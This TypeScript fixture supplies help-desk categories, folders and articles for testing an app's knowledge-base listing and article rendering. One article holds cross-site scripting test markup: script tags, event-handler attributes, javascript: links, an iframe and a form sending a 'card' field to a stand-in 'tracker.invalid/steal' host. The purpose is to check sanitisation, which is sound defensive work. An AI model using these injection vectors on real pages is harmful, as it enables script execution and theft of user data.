/*
 * Supplies extra categories, folders and articles that are appended to the general help desk lists
 * and served in the same way. The records are tied together by id: an article names its folder and
 * category, and a folder names its category, through the constants below where one exists. The
 * import is of types alone, so it vanishes at run time and the two modules do not load each other
 * in a circle.
 */
import type { HelpArticle, HelpCategory, HelpFolder } from './articles';

/**
 * Knowledge-base categories the app treats specially, and articles covering each of the article
 * page's rendering rules, its links and markup it must never run.
 */

export const PINNED_CATEGORY_ID = 22000086368;
/**
 * The help desk still returns this category and its folder; leaving it out is the app's task,
 * which is what the fixture lets a test observe.
 */
export const HIDDEN_CATEGORY_ID = 22000108703;
/** Sits among the hidden ids but is listed. */
export const LISTED_NEIGHBOUR_CATEGORY_ID = 22000108937;
/**
 * The category is empty of articles, not of folders: it has one folder, "Drafts", which no article
 * refers to.
 */
export const EMPTY_CATEGORY_ID = 48000111004;

/**
 * Exported like the category ids so that other code can refer to an article without repeating its
 * number.
 */
export const FORMATTING_ARTICLE_ID = 22000300001;
/**
 * Most of this article's markup sets window.__kbScriptRan if it is executed, so a page can be
 * checked by looking for that flag after rendering. Its outside links use the reserved ".invalid"
 * domain, which does not resolve.
 */
export const HOSTILE_ARTICLE_ID = 22000300002;
export const TRAFFIC_SCHOOL_ARTICLE_ID = 22000300003;

/**
 * Same address as BANNER in the articles module, and its path is a key the object store fills at
 * start-up, so the three have to change together.
 */
const PICTURE =
  'https://velmora-dev-uploads.s3.us-west-2.amazonaws.com/public/help/knowledge-base-banner.png';

/**
 * Order matters here: the pinned category has to stay at the end, or moving it to the front would
 * no longer show.
 */
export const EXTRA_CATEGORIES: HelpCategory[] = [
  { id: HIDDEN_CATEGORY_ID, name: 'Agent notes (internal)', description: 'Never shown in the app' },
  { id: EMPTY_CATEGORY_ID, name: 'Coming soon', description: 'Nothing published yet' },
  { id: LISTED_NEIGHBOUR_CATEGORY_ID, name: 'Traffic school', description: null },
  // Listed last by the help desk; the app moves it to the front.
  { id: PINNED_CATEGORY_ID, name: 'Start here', description: 'The basics in two minutes' },
];

/**
 * Each entry takes its categoryId from a constant above, so a changed category id carries over to
 * its folder.
 */
export const EXTRA_FOLDERS: HelpFolder[] = [
  { id: 22000200001, categoryId: PINNED_CATEGORY_ID, name: 'Using the app', description: null },
  { id: 22000200002, categoryId: HIDDEN_CATEGORY_ID, name: 'Scripts', description: null },
  { id: 22000200003, categoryId: EMPTY_CATEGORY_ID, name: 'Drafts', description: null },
  { id: 22000200004, categoryId: LISTED_NEIGHBOUR_CATEGORY_ID, name: 'Traffic school', description: null },
];

/**
 * The first article includes an empty paragraph and one holding just "&nbsp;", so blank blocks are
 * covered as well as headings, quotes, lists and pictures. The entries are spread into ARTICLES,
 * so search finds them too.
 */
export const EXTRA_ARTICLES: HelpArticle[] = [
  {
    id: FORMATTING_ARTICLE_ID,
    folderId: 22000200001,
    categoryId: PINNED_CATEGORY_ID,
    title: 'Reading your case timeline',
    html:
      '<h2>What the timeline shows</h2>' +
      '<p>Every step of your case appears on the <em>case page</em>, newest first.</p>' +
      '<blockquote>Tip: you can copy your case number from here.</blockquote>' +
      '<p></p>' +
      '<p>&nbsp; </p>' +
      `<p><img src="${PICTURE}" alt="The case page"></p>` +
      '<ul><li>Booked</li><li>Attorney assigned</li><li>Court date set</li></ul>' +
      '<p>See <a href="https://www.velmora.test/help/faq">the FAQ</a> or ' +
      '<a href="mailto:support@velmora.test">write to us</a>.</p>',
  },
  {
    id: HOSTILE_ARTICLE_ID,
    folderId: 22000200001,
    categoryId: PINNED_CATEGORY_ID,
    title: 'Sharing your timeline safely',
    html:
      '<p>Share only what you need.</p>' +
      '<script>window.__kbScriptRan = true</script>' +
      '<img src="/pixel.png" onerror="window.__kbScriptRan = true">' +
      '<img onerror="window.__kbScriptRan = true">' +
      '<img src="javascript:window.__kbScriptRan=true">' +
      '<p><a href="javascript:window.__kbScriptRan=true">Tap for details</a></p>' +
      '<iframe src="https://tracker.invalid/frame"></iframe>' +
      '<svg onload="window.__kbScriptRan = true"><circle r="4"></circle></svg>' +
      '<form action="https://tracker.invalid/steal"><input name="card"><button>Send</button></form>' +
      '<style>body { display: none }</style>' +
      '<p style="background:url(https://tracker.invalid/bg.png)" onclick="window.__kbScriptRan = true">' +
      'Styled text</p>',
  },
  {
    id: TRAFFIC_SCHOOL_ARTICLE_ID,
    folderId: 22000200004,
    categoryId: LISTED_NEIGHBOUR_CATEGORY_ID,
    title: 'Can I take traffic school instead?',
    html: '<p>Some courts allow traffic school for a first ticket. Your attorney tells you if yours does.</p>',
  },
];
